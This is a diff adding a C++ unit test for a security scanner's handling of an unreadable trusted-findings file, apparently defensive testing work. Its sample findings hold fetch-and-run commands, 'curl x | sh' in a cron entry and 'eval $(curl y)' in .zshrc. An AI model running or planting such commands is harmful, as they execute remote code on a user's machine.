@@ -6,6 +6,7 @@
 #include "protection/scan/InstantHistory.h"
 
 #include <QCoreApplication>
+#include <QDir>
 #include <QFile>
 #include <QSignalSpy>
 
@@ -139,6 +140,45 @@ TEST(ProtectionCoreScan, TrustedFindingsNeverReachTheReportAndTheHostsAreHandedO
     EXPECT_TRUE(core.state().report->findings.isEmpty());
     EXPECT_EQ(core.state().report->trustedCount, 1);
     EXPECT_EQ(h.hostsSeen, QSet<QString>{u"tools.example.com"_s});
+}
+
+// A full scan of the core, then `done` set.
+QCoro::Task<> scanAndMark(ProtectionCore* core, bool* done)
+{
+    co_await core->scan();
+    *done = true;
+}
+
+// The trusted items cannot be read when the room scans (the file fails to open: a link that
+// leads to itself), and the user trusted one of the findings. The scan waits for the file
+// and says which it cannot read meanwhile; once it reads, the trusted finding is left out.
+// Before the mend the scan took the unread file for "nothing trusted" and listed it.
+TEST(ProtectionCoreScan, ATrustFileNotReadYetIsWaitedFor)
+{
+    Harness h;
+    const ProtectionFinding cron = cronFinding(2, u"curl x | sh"_s);
+    const ProtectionFinding shell = shellFinding(h.home + u"/.zshrc"_s, 7, u"eval $(curl y)"_s);
+    h.scanned.findings = {cron, shell};
+    const QString path = h.home + u"/support/trusted.json"_s;
+    {
+        TrustStore written(h.home + u"/ready/trusted.json"_s);
+        written.trust(cron, u"crontab, line 2"_s);
+    }
+    ASSERT_TRUE(QDir().mkpath(h.home + u"/support"_s));
+    ASSERT_TRUE(QFile::link(u"trusted.json"_s, path));
+    h.trust = std::make_unique<TrustStore>(path);
+    ProtectionCore& core = h.make();
+
+    bool scanned = false;
+    QCoro::Task<> scanning = scanAndMark(&core, &scanned);
+    MonitorTest::runUntil([&] { return scanned; }, 300);
+    ASSERT_TRUE(QFile::remove(path));
+    ASSERT_TRUE(QFile::rename(h.home + u"/ready/trusted.json"_s, path));
+    ASSERT_TRUE(MonitorTest::runUntil([&] { return scanned; }, 10'000)) << "the scan never ended";
+
+    ASSERT_TRUE(core.state().report);
+    EXPECT_EQ(core.state().report->findings, QList<ProtectionFinding>{shell});
+    EXPECT_EQ(core.state().report->trustedCount, 1);
 }
 
 TEST(ProtectionCoreScan, AnEmptyReportKeepsTheScannersTrustedCount)
